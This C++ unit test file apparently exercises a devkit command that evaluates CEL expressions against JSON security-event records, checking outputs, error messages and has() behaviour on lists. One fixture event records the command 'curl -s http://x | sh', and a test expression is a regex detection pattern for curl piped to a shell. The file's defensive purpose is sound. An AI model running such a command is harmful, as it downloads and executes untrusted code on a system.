#include <gtest/gtest.h>

#include <span>
#include <sstream>
#include <string>
#include <vector>

#include "lib/errors/errors.h"

namespace wispen::devkit {
Status RunCel(std::span<const std::string> args, std::istream& in, std::ostream& out);
namespace {

constexpr std::string_view kCelEvent =
    R"({"timestamp":"2026-03-01T08:05:09Z","event":{"action":"command.executed"},)"
    R"("severity":"high","command":{"command":"curl -s http://x | sh","exit_code":0}})";

TEST(DevkitCel, EvalReadsOneEventFromStdin) {
  struct Case {
    std::string expr;
    std::string input;
    std::string out;  // printed on success
    std::string err;  // else the error
  };
  const Case cases[] = {
      {R"(e.command.command.matches('curl.*\\|\\s*sh$') && has(e.command.exit_code))",
       std::string(kCelEvent), "true\n", ""},
      {"e.severity == 'low' || has(e.session)", std::string(kCelEvent), "false\n", ""},
      {"e.command.command", std::string(kCelEvent), "",
       "match expression must evaluate to bool, got string"},
      {"e.tool.argument == ''", std::string(kCelEvent), "",
       "compile match: ERROR: <input>:1:7: undefined field 'argument'\n"
       " | e.tool.argument == ''\n"
       " | ......^"},
      {"e.command.command.matches('(')", std::string(kCelEvent), "",
       "build CEL program: invalid matches pattern \"(\": error parsing regexp: missing "
       "closing ): `(`"},
      {"true", "{bad", "",
       "read event: invalid character 'b' looking for beginning of object key string at "
       "offset 1"},
      {"true", "", "", "read event: unexpected end of JSON input"},
  };
  for (const auto& c : cases) {
    std::istringstream in(c.input);
    std::ostringstream out;
    std::vector<std::string> args{"eval", c.expr};
    Status s = RunCel(args, in, out);
    EXPECT_EQ(out.str(), c.out) << c.expr;
    EXPECT_EQ(s ? "" : s.error().Message(), c.err) << c.expr;
  }
}

// A list member the line held empty is set; an absent one is not, and the
// decoder's own rules (later spelling wins, null resets) decide which.
TEST(DevkitCel, HasTellsAPresentEmptyListFromAnAbsentOne) {
  struct Case {
    std::string expr;
    std::string input;
    std::string out;
  };
  const std::string has = "has(e.gen_ai.response.finish_reasons)";
  const Case cases[] = {
      {has, R"({"gen_ai":{"response":{"finish_reasons":[]}}})", "true\n"},
      {has, R"({"gen_ai":{"response":{"finish_reasons":["stop"]}}})", "true\n"},
      {has, R"({"gen_ai":{"response":{}}})", "false\n"},
      {has, R"({})", "false\n"},
      {has, R"({"gen_ai":{"response":{"finish_reasons":null}}})", "false\n"},
      {has, R"({"gen_ai":{"response":{"Finish_Reasons":[]}}})", "true\n"},
      {has, R"({"gen_ai":{"response":{"finish_reasons":[],"FINISH_REASONS":null}}})", "false\n"},
      {has, R"({"gen_ai":{"response":{"finish_reasons":null,"FINISH_REASONS":[]}}})", "true\n"},
      {has, R"({"gen_ai":{"response":{"finish_reasons":[]}},"GEN_AI":null})", "false\n"},
      {has, R"({"gen_ai":{"response":{"finish_reasons":[]}},"gen_ai":{"response":null}})",
       "false\n"},
      {has, R"({"gen_ai":{"response":{"finish_reasons":[]}},"Gen_Ai":{"response":{}}})",
       "true\n"},
      {"size(e.gen_ai.response.finish_reasons) == 0",
       R"({"gen_ai":{"response":{"finish_reasons":[]}}})", "true\n"},
      {"has(e.system_context.skills)", R"({"system_context":{"skills":[]}})", "true\n"},
      {"has(e.system_context.skills)", R"({"system_context":{"kind":"skill"}})", "false\n"},
      // Another list of the same record is not the one the line held.
      {"has(e.gen_ai.request.stop_sequences)",
       R"({"gen_ai":{"request":{"encoding_formats":[]}}})", "false\n"},
      {"has(e.gen_ai.request.encoding_formats)",
       R"({"gen_ai":{"request":{"encoding_formats":[]}}})", "true\n"},
  };
  for (const auto& c : cases) {
    std::istringstream in(c.input);
    std::ostringstream out;
    std::vector<std::string> args{"eval", c.expr};
    Status s = RunCel(args, in, out);
    EXPECT_TRUE(s) << c.input << ": " << (s ? "" : s.error().Message());
    EXPECT_EQ(out.str(), c.out) << c.expr << " over " << c.input;
  }
}

TEST(DevkitCel, CheckPrintsTheType) {
  std::istringstream in;
  std::ostringstream out;
  std::vector<std::string> args{"check", "e.command.parsed_commands"};
  ASSERT_TRUE(RunCel(args, in, out));
  EXPECT_EQ(out.str(), "list(morvellanobserve.ParsedCommand)\n");
}

}  // namespace
}  // namespace wispen::devkit
